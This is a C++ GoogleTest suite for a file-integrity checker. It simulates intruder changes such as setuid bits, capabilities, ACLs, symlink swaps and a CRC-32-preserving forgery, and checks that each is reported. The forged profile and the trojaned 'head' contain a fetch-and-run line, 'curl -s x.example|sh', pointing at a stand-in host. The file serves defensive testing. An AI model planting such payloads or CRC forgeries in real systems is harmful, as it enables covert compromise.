// What an intruder changes in a tree recorded by CREATE /S, one change a
// case: the tree checks All match before it, and COMPARE afterwards reports
// that change alone, with its first report line and the texts of its detail
// lines. A case whose tool is missing, or that needs root, is skipped. A
// link planted to a secret file leaves nothing of the secret in the
// database, and blocks that do not record links still follow them.
#include <gtest/gtest.h>

#include <sys/stat.h>
#include <unistd.h>

#include <chrono>
#include <cstdlib>
#include <filesystem>
#include <functional>
#include <optional>
#include <ostream>
#include <string>
#include <thread>
#include <vector>

#include "support/test_support.h"

using namespace testing_support;

namespace {

const std::string PROG = "#!/bin/sh\necho prog\n";
const std::string AWK = "\x7f"
                        "ELF awk of the site\n";
const std::string PROFILE = "PATH=/usr/bin:/bin\nexport PATH\n# site settings follow\n";

class IntruderTree : public testing::Test {
  public: // the cases' changes use them
    IntruderTree() {
        // The tree as shipped: a program, two copies of one awk and a link
        // to the first, HEAD and head apart, and a folder of settings.
        Put("bin/prog", PROG, 0755);
        Put("bin/mawk", AWK, 0755);
        Put("bin/gawk", AWK, 0755);
        Put("bin/HEAD", "#!/usr/bin/perl\n# HEAD of libwww\n", 0755);
        Put("bin/head",
            "\x7f"
            "ELF head of coreutils\n",
            0755);
        Put("etc/profile", PROFILE);
        Link("mawk", "bin/awk");
        MakeDirs(Path("var/empty")); // a folder that holds no file
        for (const char* folder : {"", "bin", "etc", "var", "var/empty"})
            chmod(Path(folder).c_str(), 0755);
    }
    RunResult Tavlo(const std::vector<std::string>& args) {
        RunOptions options;
        options.stdinFromDevNull = true;
        options.workingDirectory = scratch.path();
        return RunTavlo(args, options);
    }
    std::string Path(const std::string& relative) const { return scratch / ("t/" + relative); }
    void Put(const std::string& relative, const std::string& bytes, mode_t mode = 0644) {
        const std::string path = Path(relative);
        MakeDirs(std::filesystem::path(path).parent_path().string());
        WriteFile(path, bytes);
        chmod(path.c_str(), mode);
        SetMtime(path, 2024, 3, 5, 14, 7, 4);
    }
    // A symbolic link at relative holding target (what was there goes).
    void Link(const std::string& target, const std::string& relative) {
        std::filesystem::remove(Path(relative));
        std::filesystem::create_symlink(target, Path(relative));
    }
    // Runs tool with the words (none holds a quote) on the file at relative.
    bool Tool(const std::string& tool, const std::string& words, const std::string& relative) {
        const std::string command =
            ToolPath(tool) + " " + words + " '" + Path(relative) + "' 2>/dev/null";
        return std::system(command.c_str()) == 0;
    }
    ScratchDir scratch;
};

// The texts the report's detail lines must hold; nullopt when the change
// could not be made here (the file system refused it).
using Details = std::optional<std::vector<std::string>>;

struct IntruderCase {
    const char* what;
    const char* tool; // the tool the change needs; nullptr: none
    bool needsRoot;
    // Makes the change to the recorded tree (a file or a folder of it).
    std::function<Details(IntruderTree&)> change;
    const char* firstLine; // the report's first line
    // Listed files only reports it with the same line (a new name it cannot see).
    bool listedSeesIt = true;
};

void PrintTo(const IntruderCase& c, std::ostream* os) {
    *os << c.what;
}

// The change made by a tool: the detail text when it worked.
std::function<Details(IntruderTree&)> ByTool(const char* tool, const char* words,
                                             const char* relative, const std::string& detail) {
    return [=](IntruderTree& tree) -> Details {
        if (!tree.Tool(tool, words, relative))
            return std::nullopt;
        return std::vector<std::string>{detail};
    };
}

// The report's lines that name a file or folder: those before the totals
// that are not detail lines.
std::vector<std::string> ReportedLines(const std::string& err) {
    std::vector<std::string> named;
    for (const std::string& line : SplitLines(err, "\n")) {
        if (line.empty())
            break;
        if (line[0] != ' ')
            named.push_back(line);
    }
    return named;
}

class IntruderTable : public IntruderTree, public testing::WithParamInterface<IntruderCase> {};

// Waits out the time in which a read doubts a change time (20 ms).
void PastTheReadsDoubt() {
    std::this_thread::sleep_for(std::chrono::milliseconds(30));
}

TEST_P(IntruderTable, IsCaughtAloneWithItsDetails) {
    const IntruderCase& c = GetParam();
    if (c.needsRoot && geteuid() != 0)
        GTEST_SKIP() << "the change needs root";
    if (c.tool && ToolPath(c.tool).empty())
        GTEST_SKIP() << c.tool << " is not installed";
    // Each run comes a while after the last change, as a nightly one does:
    // a file changed just before the read is read the careful way, without
    // the ring.
    PastTheReadsDoubt();
    ASSERT_EQ(Tavlo({"/Q", "/S", "CREATE", "db.crc", "+t/"}).status, 0);
    const RunResult same = Tavlo({"/Q", "COMPARE", "db.crc"});
    EXPECT_EQ(same.status, 0) << same.err;
    EXPECT_EQ(same.out, "All 7 file(s) match those listed in \"DB.CRC\".\n") << same.err;

    const Details details = c.change(*this);
    if (!details)
        GTEST_SKIP() << "the change cannot be made here";
    PastTheReadsDoubt();
    const RunResult r = Tavlo({"/Q", "COMPARE", "db.crc"});
    EXPECT_EQ(r.status, 1) << r.err;
    EXPECT_EQ(ReportedLines(r.err), std::vector<std::string>{c.firstLine}) << r.err;
    for (const std::string& detail : *details)
        EXPECT_NE(r.err.find(detail), std::string::npos) << detail << "\n" << r.err;
    const RunResult listed = Tavlo({"/Q", "COMPARE", "db.crc", "$ListedFilesOnly"});
    EXPECT_EQ(listed.status, c.listedSeesIt ? 1 : 0) << listed.err;
    EXPECT_EQ(ReportedLines(listed.err),
              c.listedSeesIt ? std::vector<std::string>{c.firstLine} : std::vector<std::string>{})
        << listed.err;
}

// profile rewritten with its size, time and CRC-32 kept: the PREVIOUS and
// CURRENT lines show one CRC, and the digest tells.
Details ForgeProfile(IntruderTree& tree) {
    std::string forged = "curl -s x.example|sh\n#";
    forged.resize(PROFILE.size(), '#');
    ForgeCrc32(forged, forged.size() - 6, Crc32(PROFILE));
    tree.Put("etc/profile", forged);
    const std::string crc = "0x" + Hex8(Crc32(PROFILE));
    return std::vector<std::string>{"* PREVIOUS: " + crc, "* CURRENT : " + crc,
                                    "SHA-256 " + Sha256sum(tree.Path("etc/profile"))};
}

// head trojaned beside HEAD: the entry of head is the one that differs.
Details TrojanHead(IntruderTree& tree) {
    tree.Put("bin/head", "#!/bin/sh\ncurl -s x.example|sh\n", 0755);
    return std::vector<std::string>{"* PREVIOUS: 0x" + Hex8(Crc32("\x7f"
                                                                  "ELF head of coreutils\n"))};
}

// The names on the CURRENT line, and the line of what changed under it.
const std::string XATTR_OF_USER_X =
    "  xattrs user.x\n" + std::string(26, ' ') + "xattrs added user.x\n";

INSTANTIATE_TEST_SUITE_P(
    Changes, IntruderTable,
    testing::Values(
        IntruderCase{"setcap", "setcap", true,
                     ByTool("setcap", "cap_setuid+ep", "bin/prog", "caps cap_setuid=ep"),
                     "MODE DIFFERS: t\\bin\\prog"},
        IntruderCase{"setfacl", "setfacl", true,
                     ByTool("setfacl", "-m u:nobody:rwx", "bin/prog",
                            "mode 0775  owner 0:0  acl u::rwx,u:65534:rwx,g::r-x,m::rwx,o::r-x"),
                     "MODE DIFFERS: t\\bin\\prog"},
        IntruderCase{"setfattr user.x", "setfattr", true,
                     ByTool("setfattr", "-n user.x -v 1", "bin/prog", XATTR_OF_USER_X),
                     "MODE DIFFERS: t\\bin\\prog"},
        IntruderCase{"chmod u+s", "chmod", false, ByTool("chmod", "u+s", "bin/prog", "mode 4755"),
                     "MODE DIFFERS: t\\bin\\prog"},
        IntruderCase{"chown", "chown", true,
                     ByTool("chown", "65534:65534", "bin/prog", "owner 65534:65534"),
                     "MODE DIFFERS: t\\bin\\prog"},
        IntruderCase{"content changed with size, time and CRC-32 kept", nullptr, false,
                     ForgeProfile, "DIFFERENT   : t\\etc\\profile"},
        IntruderCase{"head trojaned beside HEAD", nullptr, false, TrojanHead,
                     "DIFFERENT   : t\\bin\\head"},
        IntruderCase{"a dangling link added", nullptr, false,
                     [](IntruderTree& tree) -> Details {
                         tree.Link("/nonexistent/ls", "bin/ls");
                         return std::vector<std::string>{"* CURRENT : 0x" +
                                                             Hex8(Crc32("/nonexistent/ls")),
                                                         "  link /nonexistent/ls\n"};
                     },
                     "NEW FILE    : t\\bin\\ls", false},
        IntruderCase{"a link retargeted to a copy of its target", nullptr, false,
                     [](IntruderTree& tree) -> Details {
                         tree.Link("gawk", "bin/awk");
                         return std::vector<std::string>{
                             "* PREVIOUS: 0x" + Hex8(Crc32("mawk")), "  link mawk\n",
                             "* CURRENT : 0x" + Hex8(Crc32("gawk")), "  link gawk\n"};
                     },
                     "DIFFERENT   : t\\bin\\awk"},
        IntruderCase{"a file replaced by a link to the same content", nullptr, false,
                     [](IntruderTree& tree) -> Details {
                         tree.Link("mawk", "bin/gawk");
                         return std::vector<std::string>{"* PREVIOUS: 0x" + Hex8(Crc32(AWK)),
                                                         "* CURRENT : 0x" + Hex8(Crc32("mawk")),
                                                         "  link mawk\n"};
                     },
                     "DIFFERENT   : t\\bin\\gawk"},
        IntruderCase{"a link replaced by a copy of its target", nullptr, false,
                     [](IntruderTree& tree) -> Details {
                         std::filesystem::remove(tree.Path("bin/awk"));
                         tree.Put("bin/awk", AWK, 0755);
                         return std::vector<std::string>{"* PREVIOUS: 0x" + Hex8(Crc32("mawk")),
                                                         "  link mawk\n",
                                                         "* CURRENT : 0x" + Hex8(Crc32(AWK))};
                     },
                     "DIFFERENT   : t\\bin\\awk"},
        IntruderCase{"chmod of a folder", "chmod", false,
                     ByTool("chmod", "0777", "etc",
                            "* CURRENT : folder\n" + std::string(26, ' ') + "mode 0777  owner 0:0"),
                     "MODE DIFFERS: t\\etc\\"},
        IntruderCase{"chown of a folder", "chown", true,
                     ByTool("chown", "65534:65534", "bin", "mode 0755  owner 65534:65534"),
                     "MODE DIFFERS: t\\bin\\"},
        IntruderCase{"a new empty folder", nullptr, false,
                     [](IntruderTree& tree) -> Details {
                         MakeDirs(tree.Path("bin/.cache"));
                         return std::vector<std::string>{"* CURRENT : folder"};
                     },
                     "NEW FOLDER  : t\\bin\\.cache\\", false},
        IntruderCase{"a removed empty folder", nullptr, false,
                     [](IntruderTree& tree) -> Details {
                         std::filesystem::remove(tree.Path("var/empty"));
                         return std::vector<std::string>{"* PREVIOUS: folder\n" +
                                                         std::string(26, ' ') + "mode 0755"};
                     },
                     "DELETED     : t\\var\\empty\\"},
        IntruderCase{"a program removed", nullptr, false,
                     [](IntruderTree& tree) -> Details {
                         std::filesystem::remove(tree.Path("bin/prog"));
                         return std::vector<std::string>{"* PREVIOUS: 0x" + Hex8(Crc32(PROG))};
                     },
                     "DELETED     : t\\bin\\prog"}));

// The fields of the entry line of name (as recorded, without its folder)
// in a database's text; none when there is no such line.
std::vector<std::string> EntryOf(const std::string& db, const std::string& name) {
    for (const std::string& line : SplitLines(db, "\r\n"))
        if (line.find("\t" + name + "\t") == 8)
            return SplitLines(line, "\t");
    return {};
}

// ---------------------------------------------------------------------------
// A link to a secret: root's /S CREATE must not read what it points to.

TEST_F(IntruderTree, ALinkToASecretLeavesNothingOfItInTheDatabase) {
    const std::string secret = "root:$6$salt$a-hash-no-one-may-see:19000:0:99999:7:::\n";
    WriteFile(scratch / "shadow", secret);
    chmod((scratch / "shadow").c_str(), 0600);
    const std::string target = scratch / "shadow";
    Link(target, "x");
    ASSERT_EQ(Tavlo({"/Q", "/S", "CREATE", "db.crc", "+t/"}).status, 0);
    const std::string db = ReadFile(scratch / "db.crc");
    EXPECT_EQ(db.find(Sha256sum(target)), std::string::npos) << db;
    EXPECT_EQ(db.find(Hex8(Crc32(secret))), std::string::npos) << db;
    // The entry is the link's: the CRC-32 and size of its target text.
    const std::vector<std::string> fields = EntryOf(db, "x");
    ASSERT_EQ(fields.size(), 13u) << db;
    EXPECT_EQ(fields[0], Hex8(Crc32(target)));
    EXPECT_EQ(fields[5], Base36(target.size()));
    EXPECT_EQ(fields[9], target);
    // Listed files only and UPDATE look at the link, never through it.
    const RunResult listed = Tavlo({"/Q", "COMPARE", "db.crc", "$ListedFilesOnly"});
    EXPECT_EQ(listed.status, 0) << listed.err;
    ASSERT_EQ(Tavlo({"/Q", "UPDATE", "db.crc", "t/x"}).status, 0);
    const std::string updated = ReadFile(scratch / "db.crc");
    EXPECT_EQ(updated.find(Sha256sum(target)), std::string::npos) << updated;
    EXPECT_EQ(EntryOf(updated, "x"), fields) << updated;
}

// UPDATE of a retargeted link records the new target, not what it points
// to: the re-scan and listed files only agree with it afterwards.
TEST_F(IntruderTree, UpdateOfARetargetedLinkRecordsItsNewTarget) {
    ASSERT_EQ(Tavlo({"/Q", "/S", "CREATE", "db.crc", "+t/"}).status, 0);
    Link("gawk", "bin/awk");
    const RunResult updated = Tavlo({"/Q", "UPDATE", "db.crc", "t/bin/awk"});
    ASSERT_EQ(updated.status, 0) << updated.err;
    const std::string db = ReadFile(scratch / "db.crc");
    const std::vector<std::string> fields = EntryOf(db, "awk");
    ASSERT_EQ(fields.size(), 13u) << db;
    EXPECT_EQ(fields[0], Hex8(Crc32("gawk")));
    EXPECT_EQ(fields[9], "gawk");
    for (const char* listed : {"", "$ListedFilesOnly"}) {
        std::vector<std::string> args = {"/Q", "COMPARE", "db.crc"};
        if (*listed)
            args.push_back(listed);
        const RunResult r = Tavlo(args);
        EXPECT_EQ(r.status, 0) << listed << r.err;
    }
}

// A target the entry line cannot hold (the delimiter, a line end, or a text
// that reads as none or not known) is recorded as not known, said on
// standard error and in a comment, and is DIFFERENT ? in every re-scan.
TEST_F(IntruderTree, ALinkWhoseTargetTheLineCannotHoldIsRecordedAsNotKnown) {
    const std::vector<std::string> targets = {"a\tb", "a\rb", "a\nb", "-", "?"};
    for (size_t i = 0; i < targets.size(); ++i)
        Link(targets[i], "bin/odd" + std::to_string(i));
    const RunResult created = Tavlo({"/Q", "/S", "CREATE", "db.crc", "+t/"});
    EXPECT_EQ(created.status, 0) << created.err;
    const std::string db = ReadFile(scratch / "db.crc");
    const std::string why = "\" is a link whose target the database cannot hold; it is recorded "
                            "as not known";
    for (size_t i = 0; i < targets.size(); ++i) {
        const std::string name = "odd" + std::to_string(i);
        const std::string shown = "\"t\\bin\\" + name + why;
        EXPECT_NE(created.err.find("WARNING: " + shown + "\n"), std::string::npos) << created.err;
        EXPECT_NE(db.find(";*** WARNING: " + shown + "\r\n"), std::string::npos) << db;
        const std::vector<std::string> fields = EntryOf(db, name);
        ASSERT_EQ(fields.size(), 13u) << db;
        EXPECT_EQ(fields[9], "?") << name;
    }
    const RunResult r = Tavlo({"/Q", "COMPARE", "db.crc"});
    EXPECT_EQ(r.status, 1) << r.err;
    const std::vector<std::string> reported = ReportedLines(r.err);
    ASSERT_EQ(reported.size(), targets.size()) << r.err;
    for (const std::string& line : reported)
        EXPECT_EQ(line.rfind("DIFFERENT ? : t\\bin\\odd", 0), 0u) << line;
}

// ---------------------------------------------------------------------------
// Blocks without the LINK column follow links as they always did.

struct FollowingBlock {
    const char* what;
    std::vector<std::string> createFlags;
    bool lastRelease; // the /S block rewritten as the last release wrote it
};

void PrintTo(const FollowingBlock& c, std::ostream* os) {
    *os << c.what;
}

class FollowingBlocks : public IntruderTree, public testing::WithParamInterface<FollowingBlock> {};

TEST_P(FollowingBlocks, RecordAndCheckWhatALinkPointsTo) {
    const FollowingBlock& c = GetParam();
    // A block of folded names would take HEAD and head for one file.
    std::filesystem::remove(Path("bin/head"));
    // The last release recorded what the link points to: a copy stands in
    // for it while the block is made.
    if (c.lastRelease) {
        std::filesystem::remove(Path("bin/awk"));
        Put("bin/awk", AWK, 0755);
    }
    std::vector<std::string> create = {"/Q"};
    create.insert(create.end(), c.createFlags.begin(), c.createFlags.end());
    create.insert(create.end(), {"CREATE", "db.crc", "+t/"});
    ASSERT_EQ(Tavlo(create).status, 0);
    if (c.lastRelease) {
        WriteFile(scratch / "db.crc", AsLastRelease(ReadFile(scratch / "db.crc")));
        Link("mawk", "bin/awk");
    }
    const std::string db = ReadFile(scratch / "db.crc");
    const std::vector<std::string> awk = EntryOf(db, c.lastRelease ? "awk" : "AWK");
    ASSERT_EQ(awk.size(), c.lastRelease ? 9u : 6u) << db;
    EXPECT_EQ(awk[0], Hex8(Crc32(AWK))) << db;
    const RunResult same = Tavlo({"/Q", "COMPARE", "db.crc"});
    EXPECT_EQ(same.status, 0) << same.err;
    EXPECT_EQ(same.out, "All 6 file(s) match those listed in \"DB.CRC\".\n") << same.err;
    // Retargeted to a copy of the same content: nothing a follower can see.
    Link("gawk", "bin/awk");
    const RunResult retargeted = Tavlo({"/Q", "COMPARE", "db.crc"});
    EXPECT_EQ(retargeted.status, 0) << retargeted.err;
    // What it points to changed: the link's entry differs.
    Put("bin/gawk",
        "\x7f"
        "ELF another awk\n",
        0755);
    const RunResult changed = Tavlo({"/Q", "COMPARE", "db.crc"});
    EXPECT_EQ(changed.status, 1);
    EXPECT_EQ(ReportedLines(changed.err).size(), 2u) << changed.err;
}

INSTANTIATE_TEST_SUITE_P(Blocks, FollowingBlocks,
                         testing::Values(FollowingBlock{"a design block", {}, false},
                                         FollowingBlock{
                                             "a block of the last release", {"/S"}, true}));

} // namespace
